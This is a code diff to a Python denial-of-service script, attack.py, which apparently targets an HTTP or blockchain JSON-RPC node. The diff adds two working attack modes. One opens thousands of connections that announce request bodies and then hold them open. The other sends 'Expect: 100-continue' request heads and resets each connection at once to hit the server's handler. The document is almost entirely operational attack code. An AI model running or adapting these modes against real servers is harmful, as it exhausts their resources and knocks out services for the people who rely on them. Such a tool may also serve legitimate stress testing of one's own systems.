@@ -13,6 +13,12 @@ attack.py MODE HOST PORT [options]
          4 KiB receive buffer.
   wait   keeps --conns GET --path requests pending: each one answered is asked again at once on a
          new connection.
+  many   --conns connections opened as fast as blocking calls go (an asyncio loop is too slow to
+         have 15,000 open at once before the first are cut), each sending a request head announcing
+         --length body bytes and --send of them; held until the server closes them or --secs pass.
+  expect --conns requests (--method, --path, --length), at most --batch at a time, each a head
+         with "Expect: 100-continue" and then a reset (SO_LINGER 0 close) at once, before the
+         server can say go ahead (after --hold seconds when given); ends when all were sent.
   probe  --count fresh calls, each on a new connection from an address no attacker uses, started
          one every --every seconds and given --timeout seconds; --rpc makes each a JSON-RPC
          getblockcount POST, else GET --path. Prints one line a call and a summary.
@@ -33,6 +39,7 @@ import os
 import resource
 import signal
 import socket
+import struct
 import sys
 import time
 from collections import Counter
@@ -203,6 +210,85 @@ async def wait_conn(a, i, tally, ready):
     await sessions(a, i, tally, ready, session, True)
 
 
+async def expect(a):
+    """Heads asking to be told to go ahead, each reset right after it left: a handler that asked
+    for the body meets a connection that is already gone."""
+    loop = asyncio.get_running_loop()
+    tally = Tally()
+    head = head_bytes(a, a.host, a.port, a.length, extra="Expect: 100-continue\r\n")
+    gate = asyncio.Semaphore(max(1, a.batch))
+
+    async def one(i):
+        async with gate:
+            s = await connect(a.host, a.port, source(i, a.addrs, a.net))
+            if s is None:
+                tally.failed += 1
+                return
+            try:
+                await loop.sock_sendall(s, head)
+                tally.sent += len(head)
+                tally.open += 1
+                if a.hold > 0:
+                    await asyncio.sleep(a.hold)
+            except OSError:
+                tally.closed += 1
+            finally:
+                s.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, struct.pack("ii", 1, 0))
+                s.close()
+
+    await asyncio.gather(*(one(i) for i in range(a.conns)))
+    # "open" here counts the heads that left before their reset.
+    print(tally.line("end"), flush=True)
+
+
+def many(a):
+    tally = Tally()
+    data = head_bytes(a, a.host, a.port, a.length) + b"x" * a.send
+    held = []
+    for i in range(a.conns):
+        s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
+        s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
+        s.settimeout(10)
+        try:
+            s.bind((source(i, a.addrs, a.net), 0))
+            s.connect((a.host, a.port))
+            s.sendall(data)
+            tally.sent += a.send
+            held.append(s)
+        except OSError:
+            tally.failed += 1
+            s.close()
+    tally.open = len(held)
+    print(tally.line("ready"), flush=True)
+    stop = []
+    signal.signal(signal.SIGTERM, lambda *_: stop.append(1))
+    end = tally.start + a.secs
+    while held and not stop and time.monotonic() < end:
+        time.sleep(1)
+        still = []
+        for s in held:
+            s.setblocking(False)
+            try:
+                got = s.recv(4096)
+                gone = got == b""
+                if got.startswith(b"HTTP/"):
+                    tally.answered[got.split(b" ", 2)[1].decode()] += 1
+            except BlockingIOError:
+                gone = False
+            except OSError:
+                gone = True
+            if gone:
+                tally.closed += 1
+                s.close()
+            else:
+                still.append(s)
+        held = still
+        tally.open = len(held)
+        print(tally.line("at"), flush=True)
+    print(tally.line("end"), flush=True)
+    os._exit(0)
+
+
 async def attack(a, conn):
     tally = Tally()
     ready = []
@@ -361,7 +447,7 @@ async def node(a):
 
 def main():
     p = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
-    p.add_argument("mode", choices=["body", "heads", "read", "wait", "probe", "node"])
+    p.add_argument("mode", choices=["body", "heads", "read", "wait", "expect", "many", "probe", "node"])
     p.add_argument("host")
     p.add_argument("port", type=int)
     p.add_argument("--conns", type=int, default=1)
@@ -377,6 +463,8 @@ def main():
     p.add_argument("--send", type=int, default=0, help="body bytes sent at once")
     p.add_argument("--every", type=float, default=0, help="seconds between trickled bytes (or probe calls)")
     p.add_argument("--reopen", action="store_true", help="body: open a connection again once it ends")
+    p.add_argument("--batch", type=int, default=200, help="expect: connections at a time")
+    p.add_argument("--hold", type=float, default=0, help="expect: seconds between the head and the reset")
     p.add_argument("--rate", type=int, default=2048, help="bytes a second a reader takes")
     p.add_argument("--count", type=int, default=20, help="probe calls")
     p.add_argument("--timeout", type=float, default=10, help="the longest a probe call waits")
@@ -392,6 +480,10 @@ def main():
         asyncio.run(probe(a))
     elif a.mode == "node":
         asyncio.run(node(a))
+    elif a.mode == "many":
+        many(a)
+    elif a.mode == "expect":
+        asyncio.run(expect(a))
     else:
         asyncio.run(attack(a, modes[a.mode]))
 
